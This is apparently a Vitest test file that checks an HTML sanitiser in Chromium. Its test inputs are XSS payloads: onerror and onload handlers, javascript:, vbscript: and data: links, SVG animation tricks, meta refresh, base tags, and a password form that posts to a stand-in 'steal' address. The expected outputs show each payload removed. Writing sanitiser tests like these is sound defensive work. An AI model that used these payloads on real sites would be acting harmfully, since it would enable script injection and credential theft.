// @vitest-environment node
// The cleaner runs in Chromium: DOM emulations parse markup differently from
// a browser, and a sanitiser is only as good as the parser it runs on.
import { afterAll, beforeAll, describe, expect, it } from 'vitest'
import type { Browser, Page } from 'playwright-core'
import { bundleScript, launchChromium, openScriptPage } from '@tests/support/chromiumTesting'

type Cleaner = 'sanitizeHtml' | 'unsafeHtml'

declare global {
  interface Window {
    veltraMarkup?: Record<Cleaner, (html: string) => string> & { loadSanitizer: () => Promise<void> }
  }
}

const bundleCleaner = () =>
  bundleScript({
    // The cleaner's reactive state comes from Vue, whose bundle asks for its build mode.
    define: { 'process.env.NODE_ENV': JSON.stringify('production') },
    build: {
      lib: {
        entry: new URL('./sanitizeHtml.ts', import.meta.url).pathname,
        formats: ['iife'],
        name: 'veltraMarkup',
        fileName: 'markup',
      },
      // The page holds one script: the cleaner that the app fetches later comes inside it.
      rollupOptions: { output: { inlineDynamicImports: true } },
    },
  })

let browser: Browser
let page: Page

beforeAll(async () => {
  const [code, launched] = await Promise.all([bundleCleaner(), launchChromium()])
  browser = launched
  page = await openScriptPage(browser, code)
  expect(await clean('<p>Hi</p>')).toBe('')
  await page.evaluate(() => window.veltraMarkup!.loadSanitizer())
}, 60_000)

afterAll(async () => {
  await browser?.close()
})

function clean(html: string, cleaner: Cleaner = 'sanitizeHtml'): Promise<string> {
  return page.evaluate(([name, markup]) => window.veltraMarkup![name](markup), [cleaner, html] as const)
}

describe('sanitizeHtml', () => {
  it.each([
    ['an inline handler', '<p>Hi<img src="x.png" onerror="alert(1)"></p>', '<p>Hi<img src="x.png"></p>'],
    ['a script', '<p>Hi</p><script>alert(2)</script>', '<p>Hi</p>'],
    ['a javascript: link', '<a href="javascript:alert(1)">Виж</a>', '<a>Виж</a>'],
    ['a disguised javascript: link', '<a href=" JaVa&#x09;ScRiPt:alert(1)">Виж</a>', '<a>Виж</a>'],
    ['a data: link', '<a href="data:text/html,<script>alert(1)</script>">Виж</a>', '<a>Виж</a>'],
    ['a vbscript: link', '<a href="vbscript:msgbox(1)">Виж</a>', '<a>Виж</a>'],
    ['a link outside the address list', '<a href="sms:0800">Виж</a>', '<a>Виж</a>'],
    ['a javascript: form target', '<form action="javascript:alert(1)"><button>OK</button></form>', 'OK'],
    ['an SVG javascript: link', '<svg><a xlink:href="javascript:alert(1)"><text>x</text></a></svg>', '<svg><a><text>x</text></a></svg>'],
    ['an animated link target', '<svg><a><animate attributeName="href" values="javascript:alert(1)"></animate><text>x</text></a></svg>', '<svg><a><text>x</text></a></svg>'],
    ['a frame', '<iframe src="https://elsewhere.example/"></iframe><p>x</p>', '<p>x</p>'],
    ['a page refresh', '<meta http-equiv="refresh" content="0;url=https://elsewhere.example/"><p>x</p>', '<p>x</p>'],
    ['a new base address', '<base href="https://elsewhere.example/"><a href="/x">x</a>', '<a href="/x">x</a>'],
    ['an embedded object', '<object data="https://elsewhere.example/x.swf"></object><embed src="https://elsewhere.example/x.swf"><p>x</p>', '<p>x</p>'],
    ['a handler inside SVG', '<svg onload="alert(1)"><circle r="1"></circle></svg>', '<svg><circle r="1"></circle></svg>'],
    [
      'a form that posts what is typed elsewhere',
      '<p>Вход</p><form action="https://elsewhere.example/steal" method="post"><input name="pass" type="password"><select><option>1</option></select><textarea></textarea><button type="submit">OK</button></form>',
      // The controls' own texts may stay as text; nothing that sends remains.
      '<p>Вход</p>1OK',
    ],
    ['a form without an action, which reloads the app', '<form><button>Напред</button></form><b>x</b>', 'Напред<b>x</b>'],
    ['a control pointed at another address', '<button formaction="https://elsewhere.example/">OK</button><input formaction="https://elsewhere.example/">', 'OK'],
    ['a style element', '<style>.app-header{display:none}</style><p>x</p>', '<p>x</p>'],
    ['a style element inside SVG', '<svg><style>.app-header{display:none}</style></svg>', '<svg></svg>'],
    ['a box pinned over the app', '<div style="position:fixed;inset:0;z-index:9999;background:#fff">Печелите!</div>', '<div style="background-color: rgb(255, 255, 255)">Печелите!</div>'],
    ['a style that only moves', '<div style="position: absolute; top: 0; left: 0">x</div>', '<div>x</div>'],
    ['a picture through a style', '<p style="background-image:url(https://elsewhere.example/t.png)">x</p>', '<p>x</p>'],
    ['positioning classes', '<div class="lead position-fixed top-0 start-0 w-100 vh-100 z-3 modal">x</div>', '<div class="lead w-100">x</div>'],
  ])('removes %s', async (_case, html, expected) => {
    expect(await clean(html)).toBe(expected)
  })

  it('keeps safe markup as it is', async () => {
    const html =
      '<p class="lead"><strong>Покани</strong> приятел&nbsp;<em>сега</em></p><ul><li><a href="tel:080011456">0800 11 456</a></li></ul>'
    const dialLink = '<a href="tel:080011456" target="_blank" rel="noopener noreferrer">'
    expect(await clean(html)).toBe(html.replace('<a href="tel:080011456">', dialLink))
  })

  it('makes an outside link open on its own, without a handle on the app', async () => {
    expect(await clean('<a href="https://other.example/x" target="_self">x</a>')).toBe(
      '<a href="https://other.example/x" target="_blank" rel="noopener noreferrer">x</a>',
    )
  })

  it.each([
    ['an SVG link', '<svg><a xlink:href="https://elsewhere.example/x"><text>x</text></a></svg>'],
    ['an SVG 2 link', '<svg><a href="https://elsewhere.example/x"><text>x</text></a></svg>'],
    ['an image-map area', '<map name="m"><area href="https://elsewhere.example/x" alt="x"></map>'],
  ])('makes %s to another site open on its own, like a plain link', async (_case, html) => {
    const cleaned = await clean(html)
    expect(cleaned).toContain('target="_blank"')
    expect(cleaned).toContain('rel="noopener noreferrer"')
  })

  it('keeps harmless text styles', async () => {
    expect(await clean('<p style="text-align: center; color: red; font-weight: bold">x</p>')).toBe(
      '<p style="color: red; text-align: center; font-weight: bold">x</p>',
    )
  })

  it('keeps an in-app link in the app', async () => {
    expect(await clean('<a href="#!/offers/" target="_blank">x</a>')).toBe('<a href="#!/offers/">x</a>')
  })

  it('cleans the invitation fragment like any other', async () => {
    expect(await clean('<b>Списък</b><img src=x onerror=alert(1)>', 'unsafeHtml')).toBe('<b>Списък</b><img src="x">')
  })
})
